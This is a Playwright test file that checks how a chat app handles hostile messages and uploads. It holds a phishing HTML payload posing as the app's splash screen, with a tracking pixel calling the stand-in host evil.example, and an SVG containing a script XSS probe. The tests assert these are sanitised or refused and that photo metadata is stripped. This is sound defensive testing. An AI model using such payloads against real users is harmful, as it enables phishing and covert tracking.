import type { Page } from '@playwright/test';
import { orientationSegment } from '../src/app/forms/upload/jpeg-metadata';
import { concatBytes, JPEG_BODY, JPEG_HEAD, phoneJpeg } from '../src/app/forms/upload/jpeg.testing';
import { test, expect, seedStorage, siteText, type TestSite } from './support/fixtures';
import { CHAT_STORAGE, allowChat, mayaWrites, openChatOfMaya } from './support/fault-starts';
import { MEMBER_TOKEN, onDashboardWithStream, requestsTo, rootPage } from './support/faults';

/** A message posing as the app's own splash screen, with a picture that tells its sender who reads it. */
const PHISHING =
  '<div class="dz-splash-screen" id="dz-splash-screen" style="position:fixed;inset:0">' +
  '<h1>Your session expired</h1></div><img src="https://evil.example/pixel.gif?reader=tester">';
const PIXEL = 'https://evil.example/pixel.gif?reader=tester';

/** Signed in on the conversations tab, the member and maya allowed to chat, with the site's settings changed. */
async function start(page: Page, site: TestSite, configs: Record<string, unknown> = {}): Promise<void> {
  allowChat(site);
  Object.assign(site.control.fixtures['configs'], configs);
  await seedStorage(page, { 'server-url': site.url, token: MEMBER_TOKEN, ...CHAT_STORAGE });
  await page.goto(site.url);
  await onDashboardWithStream(page, site);
}

/** Opens maya's chat and picks a picture to send her. */
async function sendPicture(page: Page, site: TestSite, file: { name: string; mimeType: string; buffer: Buffer }) {
  await mayaWrites(page, site);
  await openChatOfMaya(page, site);
  const chooser = page.waitForEvent('filechooser');
  await rootPage(page, 'messages').locator('.dz-chat-attach').click();
  await (await chooser).setFiles(file);
}

test('a message can neither pose as the app nor tell its sender that it was read', async ({ page, site }) => {
  const calledHome: string[] = [];
  await page.route('https://evil.example/**', (route) => {
    calledHome.push(route.request().url());
    return route.fulfill({ status: 204 });
  });
  await start(page, site);
  await mayaWrites(page, site, PHISHING);
  // The tab draws its rows once both of its lists have come.
  site.control.push({ channel: 'matchedUsers', data: [] }, { member: 1 });

  const preview = rootPage(page, 'dashboard').locator('conversations .dz-conversations-preview');
  await expect(preview).toContainText('Your session expired');
  await openChatOfMaya(page, site);
  const text = rootPage(page, 'messages').locator('.dz-message-text');
  await expect(text.locator('h1')).toHaveText('Your session expired');
  await expect(text.locator('a')).toHaveAttribute('href', PIXEL);

  for (const markup of [preview, text]) {
    await expect(markup.locator('[class], [id], [style], img')).toHaveCount(0);
  }
  await expect(page.locator('ion-app .dz-splash-screen')).toHaveCount(0);
  expect(calledHome).toEqual([]);
});

test('without picture types from the site, the chat refuses an SVG with the type alert', async ({ page, site }) => {
  await start(page, site, { validImageMimeTypes: [] });
  await sendPicture(page, site, {
    name: 'cat.svg',
    mimeType: 'image/svg+xml',
    buffer: Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'),
  });

  const types = 'image/jpeg, image/png, image/gif, image/webp';
  await expect(page.locator('ion-alert')).toContainText(
    siteText(site, 'error_file_mime_type').replace('{{mimeTypes}}', types),
  );
  await expect(rootPage(page, 'messages').locator('.dz-message-image')).toHaveCount(0);
  expect(requestsTo(site, '/mailbox/photo-messages', 'POST')).toEqual([]);
});

test('a photo leaves the device without its place, its picture byte for byte and turned as taken', async ({
  page,
  site,
}) => {
  const sent: Buffer[] = [];
  await page.route('**/mailbox/photo-messages/**', async (route) => {
    sent.push(route.request().postDataBuffer()!);
    await route.continue();
  });
  await start(page, site, { validImageMimeTypes: [] });
  await sendPicture(page, site, { name: 'me.jpg', mimeType: 'image/jpeg', buffer: Buffer.from(phoneJpeg()) });

  await expect.poll(() => sent.length).toBe(1);
  const body = sent[0];
  expect(body.includes(Buffer.from(concatBytes(JPEG_HEAD, orientationSegment(6), JPEG_BODY)))).toBe(true);
  for (const trace of ['PhoneCo', 'GPSLatitude', 'Berlin', 'Photoshop']) expect(body.includes(trace)).toBe(false);
  expect(body.toString('latin1')).toMatch(/name="file"; filename="me\.jpg"\r\nContent-Type: image\/jpeg/);
});
